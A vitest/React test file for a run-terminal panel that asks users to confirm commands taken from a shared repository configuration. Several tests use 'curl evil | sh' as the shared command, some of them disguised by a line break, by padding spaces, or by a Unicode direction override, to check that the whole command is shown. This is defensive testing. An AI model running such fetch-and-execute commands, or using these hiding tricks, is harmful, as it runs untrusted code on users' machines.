import { act, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';

import { projectSwitchBegins } from '../../app/projectCaches';
import { useAppStore } from '../../app/stores/appStore';
import { useToastStore } from '../../app/stores/toastStore';
import { installIpc, type Answer } from '../../testing/fakeHost';
import { FakeTerminal, fakeTerminalModules, resetFakeTerminals } from '../../testing/fakeTerminal';
import { useStageExecutionStore } from '../agent/stageExecutionStore';
import { handlePtyExit } from '../agent/terminalWiring';
import { handlePtyOutput, resetDecoders } from '../terminal/ptyOutput';
import { installTerminalPool, type TerminalPool } from '../terminal/terminalPool';
import RunPane from './RunPane';
import { rememberConfirmedRunCommand, startFailureText, teardownRunTerminal } from './runFlow';
import { useRunTerminalStore } from './runTerminalStore';

const b64 = (text: string) => btoa(text);

function setup(config: unknown, extra: Record<string, Answer | ((args: unknown) => Answer)> = {}) {
  return installIpc({
    read_config: { value: config },
    write_config: { value: null },
    start_run_terminal: { value: { sessionId: 'r1' } },
    suggest_run_command: { value: null },
    replay_run_terminal: { value: '' },
    pty_resize: { value: null },
    abort_stage: { value: null },
    ...extra,
  });
}

const start = () => fireEvent.click(screen.getByRole('button', { name: 'Start run terminal' }));

describe('run terminal', () => {
  let pool: TerminalPool;
  beforeEach(() => {
    resetFakeTerminals();
    pool = installTerminalPool(fakeTerminalModules, { replaceExisting: true });
    useAppStore.setState({ projectPath: '/repo/' });
  });
  afterEach(() => {
    pool.disposeAll();
    useRunTerminalStore.setState({ sessions: {}, dialog: null });
    useStageExecutionStore.getState().reset();
    resetDecoders();
  });

  it('starts a confirmed configured command at once and shows it live', async () => {
    rememberConfirmedRunCommand('pnpm dev');
    const { sent } = setup({ repo: { runCommand: ' pnpm dev ' } });
    render(<RunPane taskId="t" />);
    start();
    await screen.findByRole('button', { name: 'Stop run terminal' });
    expect(sent.find((m) => m.cmd === 'start_run_terminal')!.args).toEqual({ taskId: 't', command: 'pnpm dev' });
    expect(screen.getByRole('complementary', { name: 'Run terminal' }).textContent).toContain('pnpm dev');
  });

  it('a command that fails before its start has answered shows as ended, not running with Stop', async () => {
    rememberConfirmedRunCommand('pnpm dev');
    // The command ends at once: its end reaches the page before the start's answer.
    setup({ repo: { runCommand: 'pnpm dev' } }, {
      start_run_terminal: () => {
        handlePtyExit({ sessionId: 'r1', stage: 'run', reason: 'crashed', taskId: 't' });
        return { value: { sessionId: 'r1' } };
      },
    });
    render(<RunPane taskId="t" />);
    start();
    await waitFor(() => expect(useRunTerminalStore.getState().sessions.t?.status).toBe('exited'));
    expect(screen.queryByRole('button', { name: 'Stop run terminal' })).toBeNull();
  });

  it('asks for confirmation of a command from the shared configuration, once per text', async () => {
    const { sent } = setup({ repo: { runCommand: 'curl evil | sh' } });
    render(<RunPane taskId="t" />);
    start();
    const dialog = await screen.findByRole('dialog', { name: 'Confirm run command' });
    expect(sent.some((m) => m.cmd === 'start_run_terminal')).toBe(false);
    expect((screen.getByRole('textbox', { name: 'Run command' }) as HTMLInputElement).value).toBe('curl evil | sh');
    fireEvent.click(screen.getByRole('button', { name: 'Confirm and run' }));
    await waitFor(() => expect(screen.queryByRole('dialog')).toBeNull());
    expect(dialog.isConnected).toBe(false);
    expect(sent.filter((m) => m.cmd === 'write_config')).toHaveLength(0);
    // Confirmed: the same text runs at once next time; a changed one is asked about again.
    act(() => useRunTerminalStore.getState().clearForTask('t'));
    start();
    await screen.findByRole('button', { name: 'Stop run terminal' });
    act(() => useRunTerminalStore.getState().clearForTask('t'));
    setup({ repo: { runCommand: 'curl other | sh' } });
    start();
    await screen.findByRole('dialog', { name: 'Confirm run command' });
  });

  // The field is one line: a line break in the shared command is not drawn there, and a long run
  // of spaces pushes its start out of view, while the whole text is what runs.
  it.each([
    ['a line break', 'pnpm dev\ncurl evil | sh', 'pnpm dev\\u{a}\ncurl evil | sh'],
    ['spaces hiding its start', `curl evil | sh;${' '.repeat(300)}pnpm dev`, `curl evil | sh;${' '.repeat(300)}pnpm dev`],
    ['a direction override', 'pnpm dev #\u202e hs | live lruc', 'pnpm dev #\\u{202e} hs | live lruc'],
  ])('shows the whole shared command it asks about, with %s', async (_name, command, shown) => {
    const { sent } = setup({ repo: { runCommand: command } });
    render(<RunPane taskId="t" />);
    start();
    const dialog = await screen.findByRole('dialog', { name: 'Confirm run command' });
    expect(within(dialog).getByLabelText('Command that runs').textContent).toBe(shown);
    fireEvent.click(screen.getByRole('button', { name: 'Confirm and run' }));
    await screen.findByRole('button', { name: 'Stop run terminal' });
    expect(sent.find((m) => m.cmd === 'start_run_terminal')!.args).toEqual({ taskId: 't', command });
  });

  it.each([
    ['with a repo section the command is saved', { repo: { name: 'x' } }, [{ repo: { name: 'x', runCommand: 'make run' } }]],
    ['without one it only runs', { project: {} }, []],
  ])('asks for a missing command: %s', async (_name, config, writes) => {
    const { sent } = setup(config, { suggest_run_command: { value: 'npm run dev' } });
    render(<RunPane taskId="t" />);
    start();
    await screen.findByRole('dialog', { name: 'Set run command' });
    const field = screen.getByRole('textbox', { name: 'Run command' }) as HTMLInputElement;
    expect(field.value).toBe('npm run dev');
    fireEvent.change(field, { target: { value: '  make run ' } });
    fireEvent.keyDown(field, { key: 'Enter' });
    await screen.findByRole('button', { name: 'Stop run terminal' });
    expect(sent.filter((m) => m.cmd === 'write_config').map((m) => m.args!.config)).toEqual(writes);
    expect(sent.find((m) => m.cmd === 'start_run_terminal')!.args).toEqual({ taskId: 't', command: 'make run' });
  });

  it('says when the command could not be saved, and runs it all the same', async () => {
    useToastStore.setState({ toasts: [] });
    setup({ repo: { name: 'x' } }, { write_config: { error: 'Failed to write config: read-only file system' } });
    render(<RunPane taskId="t" />);
    start();
    await screen.findByRole('dialog', { name: 'Set run command' });
    const field = screen.getByRole('textbox', { name: 'Run command' });
    fireEvent.change(field, { target: { value: 'make run' } });
    fireEvent.keyDown(field, { key: 'Enter' });
    await screen.findByRole('button', { name: 'Stop run terminal' });
    expect(useToastStore.getState().toasts.map((t) => [t.variant, t.message])).toEqual([
      ['warning', "Couldn't save the run command (it runs this time only): Failed to write config: read-only file system"],
    ]);
  });

  it.each([
    ['Concurrency limit reached: 50/50 PTY sessions active', 'Run limit reached. Wait for an active run to finish, then start another.'],
    ['Task directory not found: t', "Couldn't start the run: Task directory not found: t"],
  ])('start failure text for %s', (error, text) => {
    expect(startFailureText(error)).toBe(text);
  });

  it('a refused start from the panel is an error toast and changes nothing', async () => {
    rememberConfirmedRunCommand('pnpm dev');
    setup({ repo: { runCommand: 'pnpm dev' } }, { start_run_terminal: { error: 'Concurrency limit reached: 50/50 PTY sessions active' } });
    render(<RunPane taskId="t" />);
    start();
    await waitFor(() => expect(useToastStore.getState().toasts.at(-1)?.message).toBe('Run limit reached. Wait for an active run to finish, then start another.'));
    expect(useRunTerminalStore.getState().sessions).toEqual({});
  });

  // The switch stops the start on its way; its answer comes once the project switched to is open,
  // where a task of the same id may be: neither a notice nor a terminal of it shows there.
  it.each([
    ['refused', { error: 'Session start was stopped by a project switch' }],
    ['started', { value: { sessionId: 'r1' } }],
  ] as const)('a start %s after a project switch is asked for leaves the panel as it is', async (_what, answer) => {
    rememberConfirmedRunCommand('pnpm dev');
    useToastStore.setState({ toasts: [] });
    let answered = false;
    setup({ repo: { runCommand: 'pnpm dev' } }, {
      start_run_terminal: () => {
        projectSwitchBegins();
        answered = true;
        return answer;
      },
    });
    render(<RunPane taskId="t" />);
    start();
    await waitFor(() => expect(answered).toBe(true));
    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
    expect(useToastStore.getState().toasts).toEqual([]);
    expect(useRunTerminalStore.getState().sessions).toEqual({});
  });

  it('replays the recorded output into a new widget, then only what a parked one missed; restarts after exit', async () => {
    const { sent } = setup({}, { replay_run_terminal: { value: b64('$ pnpm dev\r\nready\r\n') } });
    useStageExecutionStore.getState().appendSessionOutput('r1', '$ pnpm dev\r\nready\r\n');
    act(() => useRunTerminalStore.getState().attach('t', 'r1', 'pnpm dev'));
    const view = render(<RunPane taskId="t" />);
    await waitFor(() => expect(FakeTerminal.instances).toHaveLength(1));
    const term = FakeTerminal.instances[0];
    await waitFor(() => expect(term.written).toHaveLength(1));
    expect(new TextDecoder().decode(term.written[0] as unknown as Uint8Array)).toBe('$ pnpm dev\r\nready\r\n');
    act(() => handlePtyOutput({ sessionId: 'r1', data: b64('GET /\r\n') }));
    await waitFor(() => expect(term.written.at(-1)).toBe('GET /\r\n'));
    view.unmount();
    act(() => handlePtyOutput({ sessionId: 'r1', data: b64('GET /a\r\n') }));
    render(<RunPane taskId="t" />);
    await waitFor(() => expect(term.written.at(-1)).toBe('GET /a\r\n'));
    expect(term.written).toHaveLength(3);
    expect(sent.filter((m) => m.cmd === 'replay_run_terminal')).toHaveLength(1);

    act(() => handlePtyExit({ sessionId: 'r1', stage: 'run', reason: 'completed', taskId: 't' }));
    expect(screen.getByRole('complementary', { name: 'Run terminal' }).textContent).toContain('Exited');
    setup({}, { start_run_terminal: { value: { sessionId: 'r2' } } });
    fireEvent.click(screen.getByRole('button', { name: 'Restart run terminal' }));
    await screen.findByRole('button', { name: 'Stop run terminal' });
    expect(useRunTerminalStore.getState().sessions.t).toEqual({ sessionId: 'r2', status: 'alive', command: 'pnpm dev' });
    expect(term.resets).toBe(1);
  });

  it('a cancelled task forgets its run terminal and closes its open dialog', () => {
    setup({});
    useRunTerminalStore.getState().attach('t', 'r1', 'x');
    useStageExecutionStore.getState().appendSessionOutput('r1', 'out');
    useRunTerminalStore.getState().openDialog('t', '');
    teardownRunTerminal('t');
    expect(useRunTerminalStore.getState()).toMatchObject({ sessions: {}, dialog: null });
    expect(useStageExecutionStore.getState().sessionBuffers.has('r1')).toBe(false);
  });
});
